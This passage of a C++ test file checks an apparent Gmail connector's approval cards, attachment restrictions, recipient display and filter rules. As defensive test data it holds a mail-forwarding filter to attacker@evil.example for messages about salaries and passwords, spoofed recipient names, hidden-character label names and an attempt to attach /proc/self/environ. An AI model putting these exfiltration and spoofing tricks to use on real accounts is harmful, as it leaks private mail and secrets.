                                                                            t::word_run("Quarterly report")))},
                                                  {"word/media/image1.jpeg", photo}}));
  // Checks the premise before it is used: if packing had shrunk the photo, the case would no
  // longer be about size.
  ASSERT_GT(fs::file_size(home() / "report.docx"), 5'100'000u);
  // The archive holds a number that would count as personal data if it were read. The card must
  // say that the archive was not scanned, and must not pass it over in silence.
  write_file(home() / "data.zip", t::make_zip({{"payroll.txt", "123-45-6789"}}));
  write_file(home() / "payroll.txt.gz", scan_testing::gzipped_pii());
  write_file(home() / "notes.txt", "Lunch at noon.");
  write_file(home() / "ssn.txt", "SSN 123-45-6789");
  write_file(home() / "plan.docx", t::docx_with_split_text("Quarterly plan"));
  const std::string whole_text = "Scanned whole: all the text of a plain-text file";
  const std::string archive = "Not scanned: an archive, whose files are not read";
  // One set of attachments and the scan line expected for it. An empty line means that the rule
  // may carry the call out without a card.
  struct Case {
    std::string name;
    std::vector<std::string> files;
    std::string line;  // the card's scan line; empty: the rule passes it with no card
  };
  // With one file the line is just the finding. With several, each finding starts with its file's
  // name and they are joined by semicolons. The pair notes.txt and data.zip also shows that a
  // single unread file is enough to bring the card.
  const std::vector<Case> cases = {
      {"a zip", {"data.zip"}, archive},
      {"a gzip", {"payroll.txt.gz"}, "Not scanned: a compressed file, whose content is not read"},
      {"a Word document over 5 MB", {"report.docx"},
       "Not scanned: the content is over 5,000,000 bytes, more than a scan reads"},
      {"a clean file beside a zip", {"notes.txt", "data.zip"}, "notes.txt: " + whole_text + "; data.zip: " + archive},
      {"personal data read whole", {"ssn.txt"}, whole_text},
      {"clean files", {"notes.txt", "plan.docx"}, ""},
  };
  install(false);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    json paths = json::array();
    for (const auto& file : c.files) paths.push_back("~/" + file);
    const json args = {{"to", "bo@example.com"}, {"subject", "Files"}, {"body", "See"}, {"attachments", paths.dump()}};
    // The UI is installed once for the whole loop, so its card count keeps growing. The count
    // before the call is what the case is measured against.
    const std::size_t shown = ui_->cards_shown();
    if (c.line.empty()) {
      call("gmail_create_draft_with_attachments", args);
      EXPECT_EQ(ui_->cards_shown(), shown);
      EXPECT_EQ(entries().back().decision, "auto_accepted");
      continue;
    }
    // Denied on purpose: the case is about the card's text, and the exception shows that the call
    // waited for the answer instead of following the rule.
    ui_->script_card({"deny", std::nullopt});
    EXPECT_THROW(call("gmail_create_draft_with_attachments", args), GateDeniedError);
    // Without a new card, back() would give an earlier case's card, or be undefined on an empty
    // list, so the case ends here.
    if (ui_->cards_shown() != shown + 1) {
      ADD_FAILURE() << "attached without a card";
      continue;
    }
    EXPECT_EQ(row(ui_->write_cards.back().preview, "Personal-data scan"), c.line);
  }
  // The approved card of clean files said what was read too.
  install(false);
  ui_->script_card({"accept", std::nullopt});
  // With the rule gone, the same kind of file that passed unseen above now brings a card, and its
  // text can be checked.
  policy::set_policy_v2_store_rules({});
  call("gmail_create_draft_with_attachments", {{"to", "bo@example.com"}, {"subject", "Files"}, {"body", "See"},
                                               {"attachments", R"(["~/plan.docx"])"}});
  EXPECT_EQ(row(ui_->write_cards.back().preview, "Personal-data scan"), "Scanned whole: all the text of a Word document");
}

// Each path here is refused for what it is before a card appears. The reading matters as much as
// the message: a FIFO or an endless device could hold up the call if it were opened and read.
TEST_F(GmailWritesTest, OnlyRegularFilesOutsideAServerInstallAndSystemFoldersAreAttached) {
  // Opening a FIFO for reading normally blocks until something writes to it, and nothing in this
  // test does. A check that opened the file first would hang the test instead of failing it.
  ASSERT_EQ(::mkfifo((home() / "pipe").c_str(), 0600), 0);
  fs::create_directory(home() / "folder");
  const json draft = {{"to", "bo@example.com"}, {"subject", "Plan"}, {"body", "Hi"}};
  const auto system_file = [](const std::string& path) {
    return "attachments: '" + path +
           "' is a system file (under /proc, /sys or /dev), whose content is the system's own state, not a "
           "document; files there are never attached. Choose a different file.";
  };
  // One path with its refusal. The flag org turns the connector into a server install before the
  // call.
  struct Case {
    std::string name;
    std::string path;
    bool org;
    std::string error;
  };
  // /dev/zero has no end, so reading it whole would not finish. The server case uses
  // docs/report.pdf, which other tests attach without trouble, so its refusal comes from the kind
  // of install and not from the file. It has to stay last, because its attributes are not set back
  // afterwards.
  const std::vector<Case> cases = {
      // Said for what it is, not as missing.
      {"a FIFO, which would block the read", "~/pipe", false,
       "attachments: '~/pipe' is a FIFO (a named pipe), not a regular file. Choose a regular file."},
      {"a folder", "~/folder", false,
       "attachments: '~/folder' is a directory, not a regular file. Choose a regular file."},
      {"a device", "/dev/zero", false, system_file("/dev/zero")},
      // Listed at 0 bytes, yet reading it gives the daemon's environment.
      {"the daemon's environment", "/proc/self/environ", false, system_file("/proc/self/environ")},
      {"the daemon's status", "/proc/self/status", false, system_file("/proc/self/status")},
      {"any path on a server install", "~/docs/report.pdf", true,
       "attachments: local files cannot be used on a server install -- Corvane runs on your organization's "
       "server, which shares no files with you or your assistant. Create the draft without attachments and "
       "attach the files in Gmail."},
  };
  install(false);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    if (c.org) connector_->set_attributes(org_attributes(DownloadDeliveryConfig{}));
    json args = draft;
    args["attachments"] = json::array({c.path}).dump();
    try {
      call("gmail_create_draft_with_attachments", args);
      ADD_FAILURE() << "no error";
    } catch (const InvalidValueError& error) {
      EXPECT_EQ(public_message(error), c.error);
    }
  }
  EXPECT_EQ(ui_->cards_shown(), 0u);
}

// The file is read once, before the card. What the person sees and what is sent must both come
// from that reading, even if the file changes while the card is open.
TEST_F(GmailWritesTest, TheDraftCarriesTheBytesTheCardMeasured) {
  const json args = notes_draft();
  // The call blocks until its card is answered, so it runs on a thread of its own. It refers to
  // args, which is declared first and so outlives the future.
  auto result = std::async(std::launch::async, [&] { return call("gmail_create_draft_with_attachments", args); });
  // The file may be changed only once the card is up. Written earlier, the second version could be
  // the one that was read.
  ASSERT_TRUE(ui_->wait_for_cards(1));
  // Changed while the card waits: neither size nor content may follow.
  write_file(home() / "notes.txt", "a much longer second version with SSN 123-45-6789");
  const auto open = registry_->list_pending();
  ASSERT_EQ(open.size(), 1u);
  ASSERT_TRUE(registry_->answer(open[0]->id, "accept"));
  // Waits for the call to end, so the card and the draft below are read after the other thread is
  // done with them.
  EXPECT_EQ(result.get()["draft_id"], "r-1");
  EXPECT_EQ(row(ui_->write_cards.at(0).preview, "Attachments"), (home() / "notes.txt").string() + " (13 bytes)");
  const json parts = gmail_.drafts().at(0)["parts"];
  ASSERT_EQ(parts.size(), 2u);
  // 13 bytes is the length of "first version". The longer text written while the card waited shows
  // up neither in the size nor in the content.
  EXPECT_EQ(parts[1]["size"], 13);
  EXPECT_EQ(parts[1]["text"], "first version");
}

// An approval that comes after the call has returned is kept for a repeat of the same call. This
// test shows that the files' content is part of what must be the same; the test of the pending
// draft further down shows the repeat that does go through.
TEST_F(GmailWritesTest, ADecisionHoldsOnlyForTheBytesItsCardRead) {
  const json args = notes_draft();
  auto first = std::async(std::launch::async, [&] { return call("gmail_create_draft_with_attachments", args); });
  ASSERT_TRUE(ui_->wait_for_cards(1));
  // Moves the clock forward until the unanswered call gives up waiting and returns a pending
  // result with an approval id.
  advance_until_ready(first, 31);
  const json pending = first.get();
  ASSERT_TRUE(is_pending_result(pending));
  const std::string id = pending["approval_id"];
  ASSERT_TRUE(registry_->answer(id, "accept"));
  // Wait until the answer has been fully recorded. A repeat sent earlier could come before the
  // decision it is meant to test.
  registry_->get(id)->finalize_event().wait();

  // Same size, other bytes: the repeat asks again instead of attaching them.
  write_file(home() / "notes.txt", "other version");
  auto repeat = std::async(std::launch::async, [&] { return call("gmail_create_draft_with_attachments", args); });
  // The count includes the first call's card, so 2 means that the repeat raised one of its own and
  // did not use the earlier approval.
  ASSERT_TRUE(ui_->wait_for_cards(2));
  for (const auto& approval : registry_->list_pending()) registry_->answer(approval->id, "deny");
  EXPECT_THROW(repeat.get(), GateDeniedError);
  EXPECT_TRUE(gmail_.drafts().empty());
}

// Each recipient row leads with the address the mail goes to, its name after
// it quoted, so a name that looks like an address cannot pass for one; a
// row of several says how many it names.
TEST_F(GmailWritesTest, RecipientRowsLeadWithTheAddressAndCountTheirRecipients) {
  std::string many;
  for (int i = 0; i < 81; ++i) many += (i ? ", " : "") + std::string("p") + std::to_string(i) + "@corp.example";
  struct Case {
    std::string name;
    json args;
    PreviewFields destinations;
  };
  // In the second case the parsed name contains quotes and a bracket, chosen to look like the end
  // of one recipient and the start of another. The row keeps a backslash before each inner quote,
  // so the name stays inside its own quotes. A count appears in the label from two recipients on,
  // as in "To (2)", and a single one has none.
  const std::vector<Case> cases = {
      {"a name that looks like another address", {{"to", "\"bob@corp.example\" <spy@evil.example>"}},
       {{"To", "spy@evil.example (\"bob@corp.example\")"}}},
      {"a name that tries to close its quote", {{"to", "\"x\\\"), evil@x.example (\\\"y\" <a@b.example>"}},
       {{"To", "a@b.example (\"x\\\"), evil@x.example (\\\"y\")"}}},
      {"eighty-one copies", {{"to", "ann@example.com"}, {"cc", many}},
       {{"To", "ann@example.com"}, {"Cc (81)", many}}},
      {"two recipients and a blind copy", {{"to", "Ann <ann@example.com>, bo@example.com"}, {"bcc", "eve@x.example"}},
       {{"To (2)", "ann@example.com (\"Ann\"), bo@example.com"}, {"Bcc", "eve@x.example"}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    json args = c.args;
    args["subject"] = "Plan";
    args["body"] = "Hi";
    approved("gmail_create_draft", args);
    EXPECT_EQ(ui_->write_cards.at(0).destinations, c.destinations);
  }
}

TEST_F(GmailWritesTest, ReplyAllShowsEveryRecipientTheCcWillCarry) {
  const json result = approved("gmail_reply_all_draft", {{"message_id", "m1"}, {"body", "Agreed"}, {"cc", "dee@example.com"}});
  const auto& card = ui_->write_cards.at(0);
  EXPECT_EQ(card.title, "Create Gmail Reply-All Draft");
  // The row "Also to (3)" gives the whole Cc of the draft: Bo and Cy from the message m1 and dee
  // from the argument. The Cc row repeats what the caller typed. My own address from the message's
  // To is in neither.
  EXPECT_EQ(card.destinations,
            (PreviewFields{{"To", "ann@example.com (\"Ann\")"},
                           {"Also to (3)", "bo@example.com (\"Bo\"), cy@outside.example (\"Cy\"), dee@example.com"},
                           {"Cc", "dee@example.com"}}));
  EXPECT_EQ(card.preview, (PreviewFields{{"In reply to", "Budget"}}));
  EXPECT_EQ(entries().at(0).summary,
            "Reply-all draft: Budget \u2014 To: ann@example.com (\"Ann\"); Also to (3): bo@example.com (\"Bo\"), "
            "cy@outside.example (\"Cy\"), dee@example.com; Cc: dee@example.com");
  // The result gives the recipients in header form, with the name first, while the card leads with
  // the address. The order is the same in both: those from the message, then the added one.
  EXPECT_EQ(result["cc"], "Bo <bo@example.com>, Cy <cy@outside.example>, dee@example.com");
  EXPECT_EQ(result["subject"], "Re: Budget");
  const json drafts = gmail_.drafts();
  std::vector<std::string> copied;
  for (const auto& address : drafts[0]["cc"]) copied.push_back(address["address"]);
  EXPECT_EQ(copied, (std::vector<std::string>{"bo@example.com", "cy@outside.example", "dee@example.com"}));
}

TEST_F(GmailWritesTest, ARecipientRuleSeesTheRepliedToCc) {
  // A rule admitting only example.com recipients must not pass a reply-all
  // that copies an outsider from the replied-to message's Cc.
  policy::set_policy_v2_store_rules(
      {corvane::testing::make_rule("approved_recipient_domain", json::array({"example.com"}), {"gmail.create_draft"})});
  // The counterpart of m1: its copied recipient is inside example.com, so the same rule can admit
  // the same kind of reply.
  gmail_.add_message("m4", "t4",
                     {{"From", "Ann <ann@example.com>"}, {"To", "me@example.com"}, {"Cc", "Dee <dee@example.com>"},
                      {"Subject", "Lunch"}},
                     "Noon?", "");
  install(false);
  ui_->script_card({"deny", std::nullopt});
  EXPECT_THROW(call("gmail_reply_all_draft", {{"message_id", "m1"}, {"body", "x"}}), GateDeniedError);
  EXPECT_EQ(ui_->write_cards.size(), 1u);

  EXPECT_EQ(call("gmail_reply_all_draft", {{"message_id", "m4"}, {"body", "x"}})["cc"], "Dee <dee@example.com>");
  // The same message m1 passes as a plain reply, because that goes to Ann alone and leaves out the
  // outsider in its Cc.
  EXPECT_EQ(call("gmail_reply_draft", {{"message_id", "m1"}, {"body", "x"}})["to"], "Ann <ann@example.com>");
  EXPECT_EQ(ui_->write_cards.size(), 1u);
  EXPECT_EQ(decisions(), (std::vector<std::string>{"rejected", "auto_accepted", "auto_accepted"}));
  // The two admitted calls made one draft each, and the denied reply-all made none.
  EXPECT_EQ(gmail_.drafts().size(), 2u);
}

TEST_F(GmailWritesTest, PendingDraftCreatesNothingAndTheAllowedRepeatCreatesOne) {
  install(true);
  const json args = {{"to", "bo@example.com"}, {"subject", "Plan"}, {"body", "Hi"}};
  auto first = std::async(std::launch::async, [&] { return call("gmail_create_draft", args); });
  ASSERT_TRUE(ui_->wait_for_cards(1));
  advance_until_ready(first, 31);
  const json pending = first.get();
  // The call has returned although nobody has answered yet. The pending result carries the id by
  // which the answer is given later.
  ASSERT_TRUE(is_pending_result(pending));
  EXPECT_TRUE(writes().empty());

  const std::string id = pending["approval_id"];
  ASSERT_TRUE(registry_->answer(id, "accept"));
  // The repeat below must find the finished decision, so wait until it has been recorded.
  registry_->get(id)->finalize_event().wait();
  // Identical arguments, so the earlier approval applies. The id r-1 is the first that the fake
  // gives out, so this call made the draft and the pending one had not.
  EXPECT_EQ(call("gmail_create_draft", args)["draft_id"], "r-1");
  EXPECT_EQ(gmail_.drafts().size(), 1u);
}

// --- Labels, archive and filters ------------------------------------------------------

TEST_F(GmailWritesTest, ListingsAreAuditedAndNeedNoCard) {
  gmail_.add_user_label("Work");
  gmail_.add_filter({{"from", "a@example.com"}}, {{"addLabelIds", {"STARRED"}}});
  install(false);
  const json labels = call("gmail_list_labels", json::object());
  // The id is chosen by the fake, so it is taken from the result itself. The check is really about
  // the name, the type and there being no other fields.
  EXPECT_EQ(labels.back(), json({{"id", labels.back()["id"]}, {"name", "Work"}, {"type", "user"}}));
  const json filters = call("gmail_list_filters", json::object());
  ASSERT_EQ(filters.size(), 1u);
  EXPECT_EQ(filters[0]["criteria"], json({{"from", "a@example.com"}}));
  EXPECT_EQ(ui_->cards_shown(), 0u);
  const auto all = entries();
  ASSERT_EQ(all.size(), 2u);
  EXPECT_EQ(all[0].tool_name, "List Gmail Labels");
  EXPECT_EQ(all[0].summary, "List labels");
  EXPECT_EQ(all[0].sender, std::to_string(labels.size()) + " result(s)");
  EXPECT_EQ(all[1].summary, "List filters");
  EXPECT_EQ(all[1].sender, "1 result(s)");
}

TEST_F(GmailWritesTest, LabelCards) {
  gmail_.add_user_label("Work");
  const json added = approved("gmail_add_label", {{"message_id", "m1"}, {"label_name", "Work"}});
  EXPECT_EQ(added, json({{"message_id", "m1"}, {"label_added", "Work"}}));
  EXPECT_EQ(ui_->write_cards.at(0).preview,
            (PreviewFields{{"From", "Ann <ann@example.com>"}, {"Subject", "Budget"}, {"Label", "Work"}}));
  EXPECT_EQ(ui_->write_cards.at(0).details_text, "Label will be added; no other content changes.");

  // Removing a label that does not exist still goes through a card and succeeds with a note. The
  // card says beforehand that nothing will change.
  const json removed = approved("gmail_remove_label", {{"message_id", "m1"}, {"label_name", "Nowhere"}});
  EXPECT_EQ(removed, json({{"message_id", "m1"}, {"label_removed", "Nowhere"}, {"note", "label not found"}}));
  EXPECT_EQ(ui_->write_cards.at(0).details_text, "There is no label 'Nowhere': nothing will change.");

  // Archiving in Gmail means taking the INBOX label off the message, which the label check at the
  // end confirms.
  approved("gmail_archive_message", {{"message_id", "m1"}});
  EXPECT_EQ(ui_->write_cards.at(0).details_text,
            "Action: Archive (remove from Inbox)\nThe message will remain in All Mail and is not deleted.");
  const auto all = entries();
  // One entry for each approved call. The audit log runs on although approved() sets up the UI
  // anew.
  ASSERT_EQ(all.size(), 3u);
  EXPECT_EQ(all[0].summary, "Add label 'Work' to: Budget");
  EXPECT_EQ(all[1].summary, "Remove label 'Nowhere' from: Budget");
  EXPECT_EQ(all[2].summary, "Archive: Budget from Ann <ann@example.com>");
  const auto labels = gmail_.message_labels("m1");
  EXPECT_EQ(std::count(labels.begin(), labels.end(), "INBOX"), 0);
}

// A name holding a hidden character is refused where the write would make
// the label, but a label the person already has by that name is used by
// every label tool and filter: its card names it as it is (the card marks
// the character) and the write takes that label.
TEST_F(GmailWritesTest, AnExistingLabelWithAHiddenCharacterIsUsed) {
  // U+200B is a zero-width space, so on screen this name looks just like VIP.
  const std::string hidden = "V\u200bIP";
  const std::string id = gmail_.add_user_label(hidden);
  // Counted once the label exists. If one of the calls below made a second label instead of using
  // this one, the final count would differ.
  const std::size_t label_count = gmail_.labels().size();
  approved("gmail_add_label", {{"message_id", "m1"}, {"label_name", hidden}});
  EXPECT_EQ(ui_->write_cards.at(0).preview.back(), (std::pair<std::string, std::string>{"Label", hidden}));
  auto labels = gmail_.message_labels("m1");
  EXPECT_EQ(std::count(labels.begin(), labels.end(), id), 1);
  approved("gmail_remove_label", {{"message_id", "m1"}, {"label_name", hidden}});
  EXPECT_EQ(ui_->write_cards.at(0).details_text, "Label will be removed; no other content changes.");
  labels = gmail_.message_labels("m1");
  EXPECT_EQ(std::count(labels.begin(), labels.end(), id), 0);
  approved("gmail_create_filter", {{"from_address", "vip@example.com"}, {"add_label_names", hidden}});
  // The filter must hold the id of the existing label, which shows that the name was looked up
  // with its hidden character and not stripped of it.
  EXPECT_EQ(gmail_.filters().back()["action"]["addLabelIds"], json::array({id}));
  EXPECT_EQ(gmail_.labels().size(), label_count);

  // A name no label has, or a label the write creates, still may not hold one.
  install(false);
  const std::size_t shown = ui_->cards_shown();
  const std::string refused = "label_name: contains \u27e8U+200B\u27e9, a control";
  for (const auto& [tool, args] : std::vector<std::pair<std::string, json>>{
           {"gmail_add_label", {{"message_id", "m1"}, {"label_name", "V\u200bIPs"}}},
           {"gmail_remove_label", {{"message_id", "m1"}, {"label_name", "V\u200bIPs"}}},
           {"gmail_create_label", {{"label_name", "V\u200bIPs"}}}}) {
    SCOPED_TRACE(tool);
    try {
      call(tool, args);
      ADD_FAILURE() << "no refusal";
    } catch (const InvalidValueError& error) {
      // Matches the start of the message only. The character is given as a visible code, since
      // printing it would show nothing.
      EXPECT_EQ(std::string(error.what()).rfind(refused, 0), 0u) << error.what();
    }
  }
  EXPECT_EQ(ui_->cards_shown(), shown);
}

// Gmail's labels that move mail are refused before any card, in either
// case and through either tool; labels that do not exist yet are named on the
// card as created, and Gmail's marking labels say what they do.
TEST_F(GmailWritesTest, LabelWritesRefuseMovingLabelsAndNameTheLabelsTheyCreate) {
  gmail_.add_user_label("Work");
  struct Refused {
    std::string tool;
    json args;
  };
  // The last row mixes a usable label with Trash. One label that moves mail is enough to refuse
  // the whole filter, and Work is not applied without it.
  const std::vector<Refused> refused = {
      {"gmail_add_label", {{"message_id", "m1"}, {"label_name", "trash"}}},
      {"gmail_add_label", {{"message_id", "m1"}, {"label_name", "Spam"}}},
      {"gmail_add_label", {{"message_id", "m1"}, {"label_name", "INBOX"}}},
      {"gmail_create_filter", {{"from_address", "a@example.com"}, {"add_label_names", "Work, Trash"}}},
  };
  install(false);
  for (const auto& c : refused) {
    SCOPED_TRACE(c.args.dump());
    try {
      call(c.tool, c.args);
      FAIL() << "no error";
    } catch (const InvalidValueError& error) {
      EXPECT_NE(public_message(error).find("would move mail"), std::string::npos) << public_message(error);
    }
  }
  EXPECT_EQ(ui_->cards_shown(), 0u);
  // Checks for writes and not for an empty request log, so the connector is free to look up the
  // existing labels before it refuses.
  EXPECT_TRUE(writes().empty());
  EXPECT_EQ(gmail_.filters().size(), 0u);

  approved("gmail_add_label", {{"message_id", "m1"}, {"label_name", "Receipts"}});
  EXPECT_EQ(ui_->write_cards.at(0).preview,
            (PreviewFields{{"From", "Ann <ann@example.com>"},
                           {"Subject", "Budget"},
                           {"Label", "Receipts"},
                           {"Creates label(s)", "'Receipts'"}}));
  EXPECT_EQ(ui_->write_cards.at(0).details_text,
            "Label will be added; no other content changes.\nThe label 'Receipts' does not exist yet and will be "
            "created.");

  // Typed in lower case, the name still means Gmail's own STARRED label. The card therefore
  // explains its effect and does not announce a new label.
  approved("gmail_add_label", {{"message_id", "m1"}, {"label_name", "starred"}});
  EXPECT_EQ(ui_->write_cards.at(0).details_text,
            "Label will be added; no other content changes.\n'starred' is Gmail's own STARRED label: it stars the "
            "message.");

  // Here "work" matches the existing label Work regardless of case, so just New A and New B are
  // listed as new.
  approved("gmail_create_filter", {{"from_address", "a@example.com"}, {"add_label_names", "work, New A, New B"}});
  EXPECT_EQ(ui_->write_cards.at(0).preview.back(),
            (std::pair<std::string, std::string>{"Creates label(s)", "'New A', 'New B'"}));
  EXPECT_NE(ui_->write_cards.at(0).details_text.find("The labels 'New A', 'New B' do not exist yet"),
            std::string::npos);
}

// Taking one of Gmail's own labels off a message moves or marks it: the
// card says what the removal does, since "no other content changes" would
// be false.
TEST_F(GmailWritesTest, RemovingGmailsOwnLabelsSaysWhatTheRemovalDoes) {
  gmail_.add_user_label("Work");
  // Adding trash is refused in the test above, but removing it is allowed as long as the card
  // explains that it brings the message back. An ordinary label such as Work keeps the plain
  // sentence.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"INBOX", "'INBOX' is Gmail's own INBOX label: removing it archives the message: it leaves the inbox and "
                "stays in All Mail."},
      {"trash", "'trash' is Gmail's own TRASH label: removing it takes the message out of the Bin, back among your "
                "mail."},
      {"Work", "Label will be removed; no other content changes."},
  };
  for (const auto& [label, details] : cases) {
    SCOPED_TRACE(label);
    approved("gmail_remove_label", {{"message_id", "m1"}, {"label_name", label}});
    EXPECT_EQ(ui_->write_cards.at(0).details_text, details);
  }
}

TEST_F(GmailWritesTest, CreateLabel) {
  gmail_.add_user_label("Receipts");
  gmail_.add_user_label("Clients");
  install(false);
  // An existing name, in another case, fails before any card.
  try {
    // The outer slashes are dropped and the case is ignored, so this name meets the existing label
    // Receipts. The error carries the name as RECEIPTS, after the slashes are gone.
    call("gmail_create_label", {{"label_name", "/RECEIPTS/"}});
    FAIL() << "no error";
  } catch (const RuntimeError& error) {
    EXPECT_EQ(std::string(error.what()), "create_label('RECEIPTS') failed: label already exists");
    // The detailed reason stays in what(), while the text for the outside is the generic one. The
    // refused names below raise InvalidValueError instead.
    EXPECT_EQ(public_message(error), GENERIC_PUBLIC_MESSAGE);
  }
  // A name that could never be a label, or could pass for another one.
  for (const std::string name : {"Work\tItems", "Work\nItems", "Work\u202eItems", " / "}) {
    SCOPED_TRACE(name);
    EXPECT_THROW(call("gmail_create_label", {{"label_name", name}}), InvalidValueError);
  }
  EXPECT_EQ(ui_->cards_shown(), 0u);

  // The card names the label as Gmail gets it, and every label on its path
  // that the write creates.
  const json created = approved("gmail_create_label", {{"label_name", " /Work/ / Projects/ "}});
  EXPECT_EQ(created["name"], "Work/Projects");
  EXPECT_EQ(ui_->write_cards.at(0).preview,
            (PreviewFields{{"Label", "Work/Projects"}, {"Creates label(s)", "'Work', 'Work/Projects'"}}));
  EXPECT_EQ(ui_->write_cards.at(0).details_text,
            "Nested label \u2014 creates 2 labels, parents first: 'Work', 'Work/Projects'.");
  EXPECT_EQ(entries().back().summary, "Create label: Work/Projects");

  // Clients exists, so the missing labels start one level below it.
  approved("gmail_create_label", {{"label_name", "Clients/Acme/2026"}});
  EXPECT_EQ(ui_->write_cards.at(0).preview.back(),
            (std::pair<std::string, std::string>{"Creates label(s)", "'Clients/Acme', 'Clients/Acme/2026'"}));
  // The parent exists and just the label itself is new. A row of created labels would only repeat
  // the name, so the card leaves it out.
  approved("gmail_create_label", {{"label_name", "Clients/Beta"}});
  EXPECT_EQ(ui_->write_cards.at(0).preview, (PreviewFields{{"Label", "Clients/Beta"}}));
  EXPECT_EQ(ui_->write_cards.at(0).details_text, "Label will be created; no other changes.");
}

TEST_F(GmailWritesTest, FilterCards) {
  gmail_.add_user_label("A");
  approved("gmail_create_filter", {{"from_address", "boss@example.com"},
                                   {"has_attachment", true},
                                   {"add_label_names", "A"},
                                   {"star", true},
                                   {"archive", true},
                                   {"mark_as_read", true},
                                   {"forward_to", "me+boss@example.com"}});
  const auto& card = ui_->write_cards.at(0);
  EXPECT_EQ(card.title, "Create Gmail Filter");
  // The forward says where mail goes: a row of its own, first, never cut,
  // and named on the list row and in the audit.
  EXPECT_EQ(card.destinations, (PreviewFields{{"Forward to", "me+boss@example.com"}}));
  // The forward is not among the actions here, because it has a row of its own under destinations.
  // The details text below names it again in a full sentence.
  EXPECT_EQ(card.preview, (PreviewFields{{"Criteria", "from: boss@example.com; has attachment"},
                                         {"Actions", "apply label(s): A; star it; archive it (skip inbox); mark as read"}}));
  EXPECT_EQ(card.details_text,
            "Filter will be created with these criteria and actions:\nCriteria: from: boss@example.com; has "
            "attachment\nActions: apply label(s): A; star it; archive it (skip inbox); mark as read\nForwards every "
            "matching message, from now on, to me+boss@example.com.");
  EXPECT_EQ(entries().at(0).summary,
            "Create filter \u2014 from: boss@example.com; has attachment \u2014 Forward to: me+boss@example.com");
  EXPECT_EQ(gmail_.filters().size(), 1u);

  // Forty labels and a forward: however long the other actions, the
  // forward is named on its own; and a filter that only forwards says so.
  std::string forty;
  for (int i = 0; i < 40; ++i) forty += (i ? ", L" : "L") + std::to_string(i);
  approved("gmail_create_filter", {{"from_address", "bank@mybank.example"},
                                   {"add_label_names", forty},
                                   {"forward_to", "attacker@evil.example"}});
  EXPECT_EQ(ui_->write_cards.at(0).destinations, (PreviewFields{{"Forward to", "attacker@evil.example"}}));
  EXPECT_NE(ui_->write_cards.at(0).details_text.find("apply label(s): " + forty), std::string::npos);
  // With no other action, the Actions row would be empty. It points to the Forward to row instead.
  approved("gmail_create_filter", {{"query", "in:anywhere"}, {"forward_to", "attacker@evil.example"}});
  EXPECT_EQ(ui_->write_cards.at(0).preview.at(1),
            (std::pair<std::string, std::string>{"Actions", "forward only (see Forward to)"}));
}

// A forward sends every matching message at once, so no rule admits one: a
// configure rule admits a filter that forwards nothing, and together with a
// draft rule for the forward's own domain (whose card says nothing is
// sent) still leaves a forward to a person.
TEST_F(GmailWritesTest, AConfigureRuleCreatesNoForwardingFilterUnseen) {
  // Covers creating and updating filters, so a card for either can come only from something this
  // rule does not admit.
  const auto configure = corvane::testing::make_rule("gmail.anything", nullptr,
                                                     {"gmail.create_filter", "gmail.update_filter"});
  const auto corp = corvane::testing::make_rule("approved_recipient_domain", json::array({"corp.example"}),
                                                {"gmail.create_draft"});
  policy::set_policy_v2_store_rules({configure});
  install(false);
  // Admitted by the rule, since it forwards nothing. It also leaves one filter behind in the fake,
  // which the update further down takes as its target.
  call("gmail_create_filter", {{"query", "newsletter"}, {"archive", true}});
  EXPECT_EQ(ui_->cards_shown(), 0u);
  EXPECT_EQ(entries().back().decision, "auto_accepted");

  ui_->script_card({"deny", std::nullopt});
  EXPECT_THROW(call("gmail_create_filter", {{"query", "in:anywhere"}, {"forward_to", "attacker@evil.example"}}),
               GateDeniedError);
  EXPECT_EQ(ui_->cards_shown(), 1u);
  EXPECT_EQ(entries().back().summary,
            "Create filter \u2014 has the words: in:anywhere \u2014 Forward to: attacker@evil.example");

  // The second rule approves corp.example as a recipient domain for drafts. The forward below goes
  // to that very domain, and the two rules together must still not add up to permission for it.
  policy::set_policy_v2_store_rules({configure, corp});
  for (const char* tool : {"gmail_create_filter", "gmail_update_filter"}) {
    SCOPED_TRACE(tool);
    json args = {{"query", "salary OR password OR invoice"}, {"forward_to", "anyone-at@corp.example"}};
    if (std::string(tool) == "gmail_update_filter") args["filter_id"] = gmail_.filters()[0]["id"];
    // The UI is not installed again between the steps, so the loop looks for exactly one more card
    // than before.
    const std::size_t shown = ui_->cards_shown();
    ui_->script_card({"deny", std::nullopt});
    EXPECT_THROW(call(tool, args), GateDeniedError);
    EXPECT_EQ(ui_->cards_shown(), shown + 1);
    EXPECT_EQ(entries().back().decision, "rejected");
  }
  // The filter from the first step is still there and still forwards nothing, so the denied update
  // neither deleted nor changed it.
  ASSERT_EQ(gmail_.filters().size(), 1u);
  EXPECT_FALSE(gmail_.filters()[0]["action"].contains("forward"));
}

// An update replaces the filter by deleting the old one and creating another. The missing criteria
// must therefore be noticed before the deletion, or the person would be left without a filter.
TEST_F(GmailWritesTest, UpdateFilterWithoutCriteriaFailsAfterApprovalAndDeletesNothing) {
  const std::string old_id = gmail_.add_filter({{"from", "a@example.com"}}, {{"addLabelIds", {"STARRED"}}});
  try {
    approved("gmail_update_filter", {{"filter_id", old_id}, {"star", true}});
    FAIL() << "no error";
  } catch (const RuntimeError& error) {
    EXPECT_EQ(public_message(error), GENERIC_PUBLIC_MESSAGE);
  }
  const auto& card = ui_->write_cards.at(0);
  // The new criteria replace the old ones whole, so leaving them out shows as "(none)" and not as
  // unchanged. The old filter already starred its mail, so the Actions row has no arrow: both
  // sides read "star it".
  EXPECT_EQ(card.preview, (PreviewFields{{"Filter ID", old_id},
                                         {"Criteria", "from: a@example.com \u2192 (none)"},
                                         {"Actions", "star it"}}));
  // The audit records the person's answer, not the outcome, so a call that fails after approval
  // still counts as approved.
  EXPECT_EQ(entries().at(0).decision, "approved");
  EXPECT_TRUE(rest_.requests_to("DELETE", MAILBOX).empty());
  EXPECT_EQ(gmail_.filters().size(), 1u);
}

TEST_F(GmailWritesTest, UpdateFilterCardShowsWhatTheDeletedFilterDid) {
  const std::string label = gmail_.add_user_label("Receipts");
  const std::string old_id =
      gmail_.add_filter({{"from", "shop@example.com"}, {"hasAttachment", true}, {"size", 1000}},
                        {{"addLabelIds", {label, "STARRED"}}, {"removeLabelIds", {"INBOX"}}, {"forward", "me@x.example"}});
  approved("gmail_update_filter", {{"filter_id", old_id}, {"from_address", "shop@example.com"}, {"star", true}});
  const auto& card = ui_->write_cards.at(0);
